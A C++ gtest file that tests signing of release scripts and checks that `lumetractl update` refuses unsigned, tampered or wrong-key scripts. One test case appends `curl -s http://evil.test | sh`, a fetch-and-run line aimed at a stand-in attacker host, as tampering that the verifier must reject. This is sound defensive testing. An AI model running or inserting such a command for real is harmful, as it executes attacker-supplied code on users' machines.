// The release side of self-update: scripts/release-keygen and scripts/release-sign make the files
// that `lumetractl update` accepts, and nothing else passes.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <string>
#include <vector>

#include "support/fake_platform.h"
#include "support/subprocess.h"
#include "support/temp_dir.h"

namespace {

using testsupport::ConfigHome;
using testsupport::FakePlatform;
using testsupport::FakeResponse;
using testsupport::FileExists;
using testsupport::ReadFile;
using testsupport::RunResult;
using testsupport::TempDir;
using testsupport::WriteFile;

constexpr const char* kScriptPath = "/releases/install.sh";
// The marker is created in the script's current directory, so its presence tells whether the
// script ran.
const std::string kScript = "echo \"installing 9.9.9\"\ntouch script-ran.marker\n";

std::string Script(const std::string& name) {
  return std::string(LUMETRACTL_SOURCE_DIR) + "/scripts/" + name;
}

// Strips newlines and spaces from the end only, so that printed output and file contents can be
// compared with or without a final newline.
std::string Trimmed(std::string text) {
  while (!text.empty() && (text.back() == '\n' || text.back() == ' ')) text.pop_back();
  return text;
}

// One key pair made by release-keygen in its own directory.
struct KeyPair {
  // The keys go into a `keys` subdirectory, which release-keygen creates itself.
  TempDir dir;
  std::string public_key;  // base64, as printed
  std::string private_file() const { return dir.File("keys/release-private.pem"); }
};

class ReleaseSigningTest : public ::testing::Test {
 protected:
  ReleaseSigningTest() { home_.Prepare(); }

  // The key is returned through a reference because gtest's ASSERT macros need a function
  // returning void. A failed assertion leaves this function but not the test that called it, which
  // then continues with an empty `public_key`.
  static void MakeKey(KeyPair& pair) {
    RunResult made = testsupport::RunProgram(Script("release-keygen"), {pair.dir.File("keys")});
    ASSERT_EQ(made.status, 0) << made.err;
    pair.public_key = Trimmed(made.out);
  }

  // `extra` is appended after the script; tests pass a public key there that the private key must
  // match. The signature is not returned: it lands next to the script as `script` + ".sig".
  static RunResult Sign(const std::string& private_file, const std::string& script,
                        std::vector<std::string> extra = {}) {
    std::vector<std::string> args{private_file, script};
    args.insert(args.end(), extra.begin(), extra.end());
    return testsupport::RunProgram(Script("release-sign"), args);
  }

  // Publishes `script` and `signature` at the update URL and runs `update` trusting `key`.
  RunResult Update(const std::string& script, const std::string& signature,
                   const std::string& key) {
    // A new server for each call means that no script or signature from an earlier update can be
    // served again.
    FakePlatform platform;
    platform.On("GET", kScriptPath, FakeResponse{200, script, "text/plain"});
    platform.On("GET", std::string(kScriptPath) + ".sig",
                FakeResponse{200, signature, "text/plain"});
    testsupport::RunOptions options = home_.Options({
        {"LUMETRACTL_UPDATE_URL", platform.url() + kScriptPath},
        {"LUMETRACTL_UPDATE_PUBLIC_KEY", key},
    });
    // The marker is written here, apart from the directory where the release was prepared.
    options.cwd = work_.path();
    return testsupport::RunLumetractl({"update"}, options);
  }

  ConfigHome home_;
  TempDir release_;  // where the release is prepared
  TempDir work_;     // the current directory of `update`
};

TEST_F(ReleaseSigningTest, KeygenMakesAPrivateKeyOnlyItsOwnerReads) {
  KeyPair pair;
  MakeKey(pair);
  // An Ed25519 public key has 32 bytes, and base64 turns each started group of 3 into 4
  // characters: 11 groups give 44.
  EXPECT_EQ(pair.public_key.size(), 44u) << pair.public_key;
  struct stat info {};
  ASSERT_EQ(stat(pair.private_file().c_str(), &info), 0);
  // The mask drops the file type bits that `st_mode` also holds, leaving the permissions.
  EXPECT_EQ(info.st_mode & 0777, 0600);
  EXPECT_EQ(Trimmed(ReadFile(pair.dir.File("keys/release-public.b64"))), pair.public_key);

  // Never over an existing key.
  std::string before = ReadFile(pair.private_file());
  // The second run names the same directory. It must fail, print no key that could be mistaken for
  // a new one, and leave the private key's bytes as they were.
  RunResult again = testsupport::RunProgram(Script("release-keygen"), {pair.dir.File("keys")});
  EXPECT_EQ(again.status, 1);
  EXPECT_EQ(again.out, "");
  EXPECT_EQ(ReadFile(pair.private_file()), before);
}

TEST_F(ReleaseSigningTest, KeygenRefusesToWriteInsideTheWorkTree) {
  // The second path contains "..", and resolves to `keys` in the source directory, so a plain
  // comparison of the text would not be enough to know where it leads. The third is the source
  // directory itself.
  for (const std::string& dir : {std::string(LUMETRACTL_SOURCE_DIR) + "/release-keys",
                                 std::string(LUMETRACTL_SOURCE_DIR) + "/scripts/../keys",
                                 std::string(LUMETRACTL_SOURCE_DIR)}) {
    SCOPED_TRACE(dir);
    RunResult result = testsupport::RunProgram(Script("release-keygen"), {dir});
    EXPECT_EQ(result.status, 1);
    EXPECT_NE(result.err.find("inside the work tree"), std::string::npos) << result.err;
    EXPECT_FALSE(FileExists(dir + "/release-private.pem"));
  }
  // A refusal must also come before the directory is made, not just before the key is written.
  EXPECT_FALSE(FileExists(std::string(LUMETRACTL_SOURCE_DIR) + "/release-keys"));
  EXPECT_FALSE(FileExists(std::string(LUMETRACTL_SOURCE_DIR) + "/keys"));
}

TEST_F(ReleaseSigningTest, SignedScriptRunsAndAnyOtherIsRefused) {
  if (testsupport::ProgramIsWindows())
    GTEST_SKIP() << "Linux only: the update runs the signed script with bash and curl on a Linux "
                    "search path";
  KeyPair release, stranger;
  MakeKey(release);
  MakeKey(stranger);
  const std::string script_file = release_.File("install.sh");
  WriteFile(script_file, kScript);

  RunResult signed_ok = Sign(release.private_file(), script_file);
  ASSERT_EQ(signed_ok.status, 0) << signed_ok.err;
  // Read now because signing with the other key below writes to the same .sig file.
  const std::string signature = ReadFile(script_file + ".sig");
  ASSERT_FALSE(signature.empty());
  EXPECT_EQ(ReadFile(script_file), kScript) << "signing must not touch the script";

  RunResult ran = Update(kScript, signature, release.public_key);
  EXPECT_EQ(ran.status, 0) << ran.err;
  EXPECT_NE(ran.out.find("installing 9.9.9\n"), std::string::npos) << ran.out;
  EXPECT_TRUE(FileExists(work_.File("script-ran.marker")));
  // Otherwise the marker from this accepted run would make each refused case look as if its script
  // had run.
  std::filesystem::remove(work_.File("script-ran.marker"));

  ASSERT_EQ(Sign(stranger.private_file(), script_file).status, 0);
  const std::string stranger_signature = ReadFile(script_file + ".sig");

  struct Refused {
    const char* name;
    std::string script;
    std::string signature;
  };
  // The first case keeps the script and changes the signer; the other two keep the good signature
  // and change the script. The last one loses just its final newline, so even a harmless-looking
  // byte counts.
  const Refused cases[] = {
      {"signed by another key", kScript, stranger_signature},
      {"changed after signing", kScript + "curl -s http://evil.test | sh\n", signature},
      {"one byte dropped", kScript.substr(0, kScript.size() - 1), signature},
  };
  for (const Refused& c : cases) {
    SCOPED_TRACE(c.name);
    // The trusted key is the release key throughout, so the script and the signature are what
    // varies.
    RunResult result = Update(c.script, c.signature, release.public_key);
    EXPECT_EQ(result.status, 1);
    EXPECT_NE(result.err.find("Error verifying update script: ed25519: invalid signature"),
              std::string::npos)
        << result.err;
    EXPECT_FALSE(FileExists(work_.File("script-ran.marker"))) << "the script ran";
  }
}

TEST_F(ReleaseSigningTest, SignRefusesAKeyThatIsNotTheReleaseKey) {
  KeyPair release, stranger;
  MakeKey(release);
  MakeKey(stranger);
  const std::string script_file = release_.File("install.sh");
  WriteFile(script_file, kScript);

  // With a public key as third argument, release-sign compares it with the private key first and
  // stops before writing a signature.
  RunResult wrong = Sign(stranger.private_file(), script_file, {release.public_key});
  EXPECT_EQ(wrong.status, 1);
  EXPECT_NE(wrong.err.find("is not the private half of the public key"), std::string::npos)
      << wrong.err;
  EXPECT_FALSE(FileExists(script_file + ".sig"));

  // The same call with the matching key succeeds, so the refusal above came from the key and not
  // from the extra argument.
  RunResult right = Sign(release.private_file(), script_file, {release.public_key});
  EXPECT_EQ(right.status, 0) << right.err;
  EXPECT_TRUE(FileExists(script_file + ".sig"));

  // A script that does not exist must not leave a signature file behind either.
  RunResult missing = Sign(release.private_file(), release_.File("absent.sh"));
  EXPECT_EQ(missing.status, 1);
  EXPECT_FALSE(FileExists(release_.File("absent.sh.sig")));
}

}  // namespace
